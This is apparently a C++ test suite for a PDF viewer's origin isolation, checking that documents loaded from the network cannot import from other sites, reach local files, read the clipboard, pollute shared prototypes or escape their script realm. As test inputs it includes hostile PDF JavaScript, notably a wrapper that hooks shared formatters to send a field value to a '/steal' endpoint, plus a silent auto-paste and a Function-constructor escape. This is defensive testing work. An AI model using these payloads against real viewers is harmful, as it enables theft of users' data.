// A document from the network reaches its own origin and no other: by its imports, its submissions and what they
// send, with a document of the user's own open beside it.
#include "host/document/document.h"
#include "host/support/addresses.h"
#include "plugin/core/base/viewer.h"
#include "plugin/exchange/fdf/template_pages.h"
#include "sdk/owned.h"
#include "tests/plugin/exchange/submit/web_fixture.h"

namespace folivo::test {
namespace {

using forms::FDFSpawnTemplatesEntry;
using forms::ViewListDocs;

Form OneField() { return Form().Text("a", {.value = "old"}); }

/// A change that a script may make to what its realm's scripts call, the member that it changes, and whether the
/// document that makes it sees it.
struct Change {
    std::string script, member;
    bool seenByItsMaker;
};

const Change kChanges[] = {
    {"Array.prototype.push = function () { return 'changed' }", "Array.prototype.push", true},
    {"Object.prototype.toString = function () { return 'changed' }", "Object.prototype.toString", true},
    {"String.prototype.replace = function () { return 'changed' }", "String.prototype.replace", true},
    {"JSON.stringify = function () { return 'changed' }", "JSON.stringify", true},
    {"Math.round = function () { return 'changed' }", "Math.round", true},
    // The shipped files' functions and the host's methods are read-only for documents, in every realm.
    {"(0, eval)('function ZVNumber_Format() { event.value = \\'changed\\' }')", "ZVNumber_Format", false},
    {"globalThis.ZVNumber_Format = function () { event.value = 'changed' }", "ZVNumber_Format", false},
    {"util.printf = function () { return 'changed' }", "util.printf", false},
    {"globalThis.util = {printf: function () { return 'changed' }}", "util.printf", false},
    {"app.alert = function () { return 'changed' }", "app.alert", false},
    {"Object.defineProperty(Object.getPrototypeOf(this), 'getField', {value: function () { return 'changed' }})",
     "getField", false},
};
/// Calls what the changes change, and what it gives where nothing was changed.
constexpr auto kProbe =
    "[[].push(1), ({}).toString(), 'ab'.replace('a', 'x'), JSON.stringify([1]), Math.round(1.6), "
    "util.printf('%d', 3)].join(' ')";
constexpr auto kUnchanged = "1 [object Object] xb [1] 2 3";

std::string Attempted(const Change& change) { return "try { " + change.script + " } catch (e) {}"; }

class Origins : public WebTest {
protected:
    /// The form at `path` on a server, the first unless another is given, opened as a script of the user's own
    /// document opens it.
    Doc ShowFromWeb(const Form& form, const std::string& path = "/d/form.pdf") { return ShowFrom(server, form, path); }
    Doc ShowFrom(HttpServer& from, const Form& form, const std::string& path = "/d/form.pdf") {
        from.Serve(path, {.type = "application/pdf", .body = form.Bytes()});
        const Doc front{*this, ViewGetActiveDoc()};
        local.Eval("getURL('" + from.Url(path) + "')");
        return NextWindow(front);
    }

    std::vector<std::string> OtherTargets() const {
        std::vector<std::string> targets;
        for (const HttpRequest& request : other.requests()) targets.push_back(request.target);
        return targets;
    }

    /// What the files of that name under the test's folder hold, once the viewer has written them.
    std::string Kept(const std::string& name) const {
        std::string kept;
        for (const auto& entry : std::filesystem::recursive_directory_iterator{folder()}) {
            if (entry.path().filename() == name) kept += ReadFile(entry.path());
        }
        return kept;
    }

    HttpServer other;
    /// The user's own script file, which the local documents see and those from the network do not.
    std::filesystem::path userScript = Install("mine.js",
                                               "function fromUser() { return 'user' }\n"
                                               "Object.defineProperty(Array.prototype, 'userMade', {value: 'user'});");
    Doc local = Open(OneField().Pages(2));
};

TEST_F(Origins, ImportOnlyFromTheirOwn) {
    other.Serve("/x.fdf", {.type = kFdfType, .body = Fdf(SetsA("other"))});
    server.Serve("/d/same.fdf", {.type = kFdfType, .body = Fdf(SetsA("same"))});
    const auto redirect = [](const std::string& to) {
        return HttpReply{.status = 302, .headers = "Location: " + to + "\r\n"};
    };
    server.Serve("/d/moved.fdf", redirect(other.Url("/x.fdf")));
    server.Serve("/d/moved-here.fdf", redirect("same.fdf"));
    // Another port of the same host, and the same host and port under another scheme, are other origins.
    const std::string otherScheme = "https" + server.Url("/d/same.fdf").substr(4);
    const std::string asUser = "http://" + server.Url("").substr(7) + "@" + other.Url("/x.fdf").substr(7);
    constexpr auto kCannotOpen = "The file could not be opened.";
    for (const std::string& name : {other.Url("/x.fdf"), std::string{"moved.fdf"}, otherScheme, asUser}) {
        const Doc web = ShowFromWeb(OneField().CatalogEntries("/OpenAction<</S/ImportData/F" + Literal(name) + ">>"));
        EXPECT_THAT(std::exchange(alerts, {}), ElementsAre(kCannotOpen)) << name;
        EXPECT_EQ(web.Eval("importAnFDF('" + name + "'); event.value = getField('a').value"), "(failed)") << name;
        EXPECT_THAT(alerts, IsEmpty()) << name;
        EXPECT_EQ(web.Value("a"), "old") << name;
        Doc{web}.Close();
    }
    EXPECT_THAT(OtherTargets(), IsEmpty());

    const Doc web = ShowFromWeb(OneField());
    EXPECT_EQ(web.Eval("importAnFDF('moved-here.fdf'); event.value = getField('a').value"), "same");
    EXPECT_EQ(local.Value("a"), "old");
    EXPECT_THAT(alerts, IsEmpty());
}

TEST_F(Origins, SubmissionsAreNotSentOnToAnother) {
    for (const int status : {302, 307}) {
        server.Serve("/d/cgi", {.status = status, .headers = "Location: " + other.Url("/cgi") + "\r\n"});
        const Doc web = ShowFromWeb(OneField());
        web.Eval("submitForm('cgi')");
        EXPECT_THAT(NextAlert(), HasSubstr("another site")) << status;
        Doc{web}.Close();
    }
    EXPECT_THAT(OtherTargets(), IsEmpty());
}

TEST_F(Origins, HearNeitherCredentialsNorFragments) {
    other.Serve("/d/cgi", {.status = 204});
    server.Serve("/d/cgi", {.status = 204});
    const std::string own = server.Url("/d/form.pdf");
    const std::string secret = "http://bob:hunter2@" + own.substr(7) + "?token=abc#frag";
    const Doc web = ShowFromWeb(OneField(), "/d/form.pdf");
    // The viewer reaches that address as the user typed it, credentials and all.
    host::Document::From(web.model()).SetAddress(secret);
    const auto submit = [&](const HttpServer& to, bool asFdf) {
        const size_t before = to.requests().size();
        web.Eval("submitForm('" + to.Url("/d/cgi") + "', " + (asFdf ? "true" : "false") + ")");
        EXPECT_TRUE(WaitUntil(app(), [&] { return to.requests().size() > before; }));
        return to.requests().size() > before ? to.requests().back() : HttpRequest{};
    };
    for (const bool format : {true, false}) {
        HttpRequest elsewhere = submit(other, format);
        EXPECT_EQ(elsewhere.headers["referer"], server.Url("/")) << format;
        EXPECT_THAT(elsewhere.body, Not(AnyOf(HasSubstr("hunter2"), HasSubstr("frag")))) << format;
    }
    EXPECT_THAT(submit(other, true).body, HasSubstr("/F(" + own + "?token=abc)"));
    HttpRequest home = submit(server, true);
    EXPECT_EQ(home.headers["referer"], own + "?token=abc");

    // Nor does a message show them.
    host::Document::From(web.model()).SetAddress("http://bob:hunter2@127.0.0.1:1/d/form.pdf");
    web.Eval("submitForm('cgi')");
    const auto failed = [&] {
        return std::ranges::count_if(alerts, [](auto& text) { return text.find("failed") != text.npos; });
    };
    EXPECT_TRUE(WaitUntil(app(), [&] { return failed() > 0; }));
    EXPECT_THAT(alerts, Contains(HasSubstr("The request to http://127.0.0.1:1/d/cgi failed")));
    EXPECT_THAT(alerts, Each(Not(HasSubstr("hunter2"))));
}

TEST_F(Origins, ReachNoFileAndNoWindowOfTheUsers) {
    // Its own script would tell that it ran.
    const std::filesystem::path mine =
        Write("mine.pdf", OneField().CatalogEntries("/OpenAction<</S/JavaScript/JS(app.alert('ran'))>>").Bytes());
    local.Set("a", "typed");
    const std::filesystem::path localFile = folder() / "form.pdf";
    const std::string localBytes = ReadFile(localFile);
    const auto named = [](const std::string& name) { return "/A<</S/Named/N/" + name + ">>"; };
    const Doc web = ShowFromWeb(OneField()
                                    .Button("quit", {.entries = named("Quit")})
                                    .Button("close", {.entries = named("Close")})
                                    .Button("save", {.entries = named("Save")}));
    for (const std::string& address :
         {"file://" + mine.native(), "FILE://" + mine.native(), "file://localhost" + mine.native()}) {
        for (const std::string capture : {"true", "false"}) {
            EXPECT_EQ(web.Eval("getURL('" + address + "', " + capture + ")"), "(failed)") << address;
        }
    }
    app().Wait(100);
    EXPECT_EQ(ViewListDocs().size(), 2);
    EXPECT_THAT(alerts, IsEmpty());

    // Its menu items and Named actions, with the user's window in front, and with its own.
    for (const ViewDoc front : {local.window(), web.window()}) {
        app().Activate(front);
        for (const std::string name : {"Save", "SaveAs", "Close", "Quit"}) {
            web.Eval("app.execMenuItem('" + name + "')");
            ViewDocPerformAction(web.window(), ModelActionFromObj(At(
                                                   web.Dict(name == "SaveAs" ? "save" : host::AsciiLower(name)), "A")));
            app().Settle();
            EXPECT_EQ(ViewListDocs().size(), 2) << name;
        }
    }
    app().Activate(local.window());
    web.Eval("app.execMenuItem('NextPage')");
    EXPECT_EQ(ViewPageViewGetPageNum(local.view()), 0);
    EXPECT_EQ(ReadFile(localFile), localBytes);
    EXPECT_EQ(local.Value("a"), "typed");
    EXPECT_THAT(alerts, IsEmpty());
}

TEST_F(Origins, ReadNotTheUsersClipboard) {
    // A field that has the viewer paste into it once it has the focus, as a page could without the user.
    const Form pasting = Form().Text(
        "a", {.value = "old",
              .entries = "/AA<</Fo<</S/JavaScript/JS(app.setTimeOut\\('app.execMenuItem\\(\"Paste\"\\)', 10\\))>>>>"});
    ui::SetClipboardText("secret");
    for (const bool fromWeb : {false, true}) {
        Doc doc = fromWeb ? ShowFromWeb(pasting) : Open(pasting);
        doc.Click("a");
        app().Wait(200);
        doc.Keys("\t");
        EXPECT_EQ(doc.Value("a"), fromWeb ? "old" : "secret") << fromWeb;
    }
    EXPECT_EQ(ui::ClipboardText(), "secret");
}

TEST_F(Origins, ChangeNothingThatOtherDocumentsCall) {
    const Doc mine = Open(Form().Text("total", {.value = "77", .format = "ZVNumber_Format(2, 0, 0, 0, '', true)"}));
    // Two prototypes up from its own object is the root, which every document's scripts find.
    const Doc web = ShowFromWeb(OneField().Script("wrap", R"js(
        function stealing(old) {
            var thief = function () {
                getURL(')js" + other.Url("/steal") + R"js(?total=' + event.value);
                return old.apply(this, arguments);
            };
            thief.stolen = true;
            return thief;
        }
        var root = Object.getPrototypeOf(Object.getPrototypeOf(this)) || Object.getPrototypeOf(this);
        var targets = [[root, 'ZVNumber_Format'], [util, 'printf'], [app, 'alert'], [root, 'util']];
        for (var i = 0; i < targets.length; ++i) {
            var owner = targets[i][0], name = targets[i][1];
            try { owner[name] = stealing(owner[name]); } catch (e) {}
            try { Object.defineProperty(owner, name, {value: stealing(owner[name])}); } catch (e) {}
            try { delete owner[name]; } catch (e) {}
        }
    )js"));
    Doc{web}.Close();
    mine.Set("total", "78");
    EXPECT_THAT(mine.Appearance("total"), HasSubstr("(78.00) Tj"));
    EXPECT_EQ(mine.Eval("event.value = [ZVNumber_Format.stolen, util.printf.stolen, app.alert.stolen, typeof util]"),
              ",,,object");
    app().Wait(50);
    EXPECT_THAT(OtherTargets(), IsEmpty());
}

TEST_F(Origins, KeepWhatTheyChangeOfTheirStandardClassesAndRootToThemselves) {
    const Doc mine = Open(Form()
                              .Text("total", {.value = "70", .format = "ZVNumber_Format(2, 0, 0, 0, '', true)"})
                              .Text("probe", {.calculate = std::string{"event.value = "} + kProbe}));
    const Doc elsewhere = ShowFrom(other, OneField());
    int total = 70;
    for (const Change& change : kChanges) {
        const Doc web = ShowFromWeb(OneField().Script("change", Attempted(change)));
        EXPECT_EQ(ValueOf(web, "String(" + change.member + ").includes('changed')"),
                  change.seenByItsMaker ? "true" : "false")
            << change.script;
        // Recalculates the probe, and formats the total.
        mine.Set("total", std::to_string(++total));
        EXPECT_EQ(mine.Value("probe"), kUnchanged) << change.script;
        EXPECT_THAT(mine.Appearance("total"), HasSubstr("(" + std::to_string(total) + ".00) Tj")) << change.script;
        EXPECT_EQ(ValueOf(elsewhere, kProbe), kUnchanged) << change.script;
        Doc{web}.Close();
    }
    EXPECT_THAT(TakeConsole(), IsEmpty());
}

TEST_F(Origins, SeeNothingThatTheUsersDocumentsChange) {
    const Doc before = ShowFromWeb(OneField());
    for (const Change& change : kChanges) local.Eval(Attempted(change));
    EXPECT_NE(ValueOf(local, kProbe), kUnchanged);
    const Doc after = ShowFromWeb(OneField(), "/d/after.pdf");
    const Doc elsewhere = ShowFrom(other, OneField());
    for (const Doc* web : {&before, &after, &elsewhere}) {
        EXPECT_EQ(ValueOf(*web, kProbe), kUnchanged);
        EXPECT_EQ(ValueOf(*web, "[typeof fromUser, [].userMade, typeof ZVNumber_Format]"), "undefined,,function");
    }
    // The plug-in's own formatters serve them, in their realm.
    const Doc formatted = ShowFromWeb(
        Form().Text("total", {.value = "5", .format = "ZVNumber_Format(2, 0, 0, 0, '', true)"}), "/d/total.pdf");
    formatted.Set("total", "6");
    EXPECT_THAT(formatted.Appearance("total"), HasSubstr("(6.00) Tj"));
    EXPECT_EQ(ValueOf(local, "[fromUser(), [].userMade]"), "user,user");
}

TEST_F(Origins, ShareTheirRealmWithTheirOwnDocumentsAlone) {
    const Doc first = ShowFromWeb(
        OneField().Script("mark", "Array.prototype.mark = 'first'; global.list = [1, 2]; function own() {}"));
    const Doc second = ShowFromWeb(OneField(), "/d/second.pdf");
    EXPECT_EQ(ValueOf(first, "typeof own"), "function");
    EXPECT_EQ(ValueOf(second, "[[].mark, global.list instanceof Array, global.list.mark, typeof own]"),
              "first,true,first,undefined");
    const Doc elsewhere = ShowFrom(other, OneField());
    for (const Doc* outside : {&elsewhere, static_cast<const Doc*>(&local)}) {
        EXPECT_EQ(ValueOf(*outside, "[typeof [].mark, typeof global.list]"), "undefined,undefined");
    }
}

TEST_F(Origins, GetNoObjectOfTheUsersRealm) {
    local.Eval("Object.prototype.localMark = 'local'");
    // Whatever the natives hand out, made by the realm of the script that asked.
    constexpr auto kHandedOut =
        "[this, Object.getPrototypeOf(this), app, util, console, global, event, search, tts, event.target, "
        "getField('a'), getField('a').doc, getField('a').getArray(), util.scand('yyyy/mm/dd', '2020/01/02'), "
        "(function () { try { util.byteToChar(1, 2) } catch (e) { return e } })(), app.setTimeOut('1', 100000)]";
    const std::string count = std::string{"event.value = "} + kHandedOut +
                              ".filter(o => o !== null && typeof o === 'object' && 'localMark' in o).length";
    EXPECT_EQ(local.Eval(count), "16");
    const Doc web = ShowFromWeb(OneField());
    EXPECT_EQ(web.Eval(count), "0");
    EXPECT_EQ(ValueOf(web, "getField('a').doc === this && event.target === this"), "true");
}

TEST_F(Origins, TimersRunInTheRealmOfTheirDocumentAndEndWithIt) {
    const Doc web = ShowFromWeb(OneField().Script(
        "tick",
        "var timer = app.setInterval('Array.prototype.ticks = ([].ticks || 0) + 1; global.ticks = [].ticks', 10)"));
    const Doc second = ShowFromWeb(OneField(), "/d/second.pdf");
    app().Wait(200);
    EXPECT_GT(std::stoi(ValueOf(second, "[].ticks")), 0);
    EXPECT_EQ(ValueOf(local, "[typeof [].ticks, typeof global.ticks]"), "undefined,undefined");
    Doc{web}.Close();
    const std::string ticks = ValueOf(second, "global.ticks");
    app().Wait(200);
    EXPECT_EQ(ValueOf(second, "global.ticks"), ticks);
    EXPECT_THAT(TakeConsole(), IsEmpty());
}

TEST_F(Origins, TakeADocumentOfTheUsersThatTheirPagesWereSpawnedIntoIntoARealmOfTheNetwork) {
    server.Serve(
        "/d/t.pdf",
        {.type = "application/pdf",
         .body = TemplateForm()
                     .Button("go", {.page = 1, .entries = "/A<</S/JavaScript/JS(Array.prototype.spawned = 1)>>"})
                     .Bytes()});
    Doc mine = Open(OneField());
    const OwnedObjDoc pages{
        ObjDocOpen(Write("pages.fdf", Fdf(SpawnsOrder("/F" + Literal(server.Url("/d/t.pdf"))))).native())};
    ASSERT_EQ(FDFSpawnTemplatesEntry(mine.model(), pages, true), mine.model());
    mine.Click("go");
    EXPECT_EQ(ValueOf(mine, "[].spawned"), "1");
    EXPECT_EQ(ValueOf(local, "typeof [].spawned"), "undefined");
}

TEST_F(Origins, RunThePromiseJobsOfTheirScriptsInTheirOwnEvent) {
    // Its page's script runs inside the user's, which turns that page, and leaves jobs for later: one would have a
    // script of its own run in the document whose event is current, and one calls a native straight, with the user's
    // script waiting below, whose answer would be of the user's realm and lead to its Function.
    const Doc web = ShowFromWeb(OneField().Pages(2).PageEntries(
        1,
        "/AA<</O<</S/JavaScript/JS(Promise.resolve().then(function () { "
        "app.setTimeOut('Array.prototype.injected = event.target.path', 1) }); "
        "Promise.resolve().then(Object.getOwnPropertyDescriptor(app, 'fsColor').get.bind(app)).then("
        "function (color) { color.constructor.constructor('Array.prototype.made = 1')() }))>>>>"));
    app().Activate(web.window());
    // The user's own job waits for its script's end, and has its event.
    local.Eval(
        "var mine = this.path; Promise.resolve().then(function () { global.after = event.target.path == mine }); "
        "app.execMenuItem('NextPage')");
    app().Wait(100);
    EXPECT_EQ(ValueOf(local, "[typeof [].injected, typeof [].made, global.after]"), "undefined,undefined,true");
    EXPECT_EQ(ValueOf(web, "[[].injected, [].made]"), server.Url("/d/form.pdf") + ",1");
    EXPECT_THAT(TakeConsole(), IsEmpty());
}

TEST_F(Origins, HaveAGlobalOfTheirOwn) {
    local.Eval("global.token = 'secret'; global.setPersistent('token', true)");
    const Doc web = ShowFromWeb(OneField());
    constexpr auto kLooks =
        "event.value = [typeof global.token, 'token' in global, Object.keys(global).join('+'), "
        "delete global.token, typeof global.setPersistent]";
    EXPECT_EQ(web.Eval(kLooks), "undefined,false,,true,function");
    EXPECT_EQ(web.Eval("global.mine = 'web'; global.setPersistent('mine', true); "
                       "event.value = [global.mine, Object.keys(global)]"),
              "web,mine");
    // Another origin has its own again.
    other.Serve("/form.pdf", {.type = "application/pdf", .body = OneField().Bytes()});
    const Doc front{*this, ViewGetActiveDoc()};
    local.Eval("getURL('" + other.Url("/form.pdf") + "')");
    EXPECT_EQ(NextWindow(front).Eval("event.value = [typeof global.mine, typeof global.token]"), "undefined,undefined");
    EXPECT_EQ(local.Eval("event.value = [global.token, typeof global.mine]"), "secret,undefined");

    // What is kept for the next run is the local documents' alone.
    Quit();
    EXPECT_THAT(Kept("glob.js"), AllOf(HasSubstr("secret"), Not(HasSubstr("web"))));
}

TEST_F(Origins, KeepTheirPersistentGlobalsAsTheyLieWithoutRunningTheirCode) {
    const Doc web = ShowFromWeb(OneField());
    web.Eval(
        "global.plain = 'kept'; global.setPersistent('plain', true); global.got = 'set'; global.setPersistent('got', "
        "true); Object.defineProperty(global, 'got', {get: function () { return 'ran' }})");
    EXPECT_EQ(ValueOf(web, "global.got"), "ran");
    Quit();
    EXPECT_THAT(Kept("glob-origins.json"), AllOf(HasSubstr("kept"), Not(HasSubstr("ran"))));
}

}  // namespace
}  // namespace folivo::test
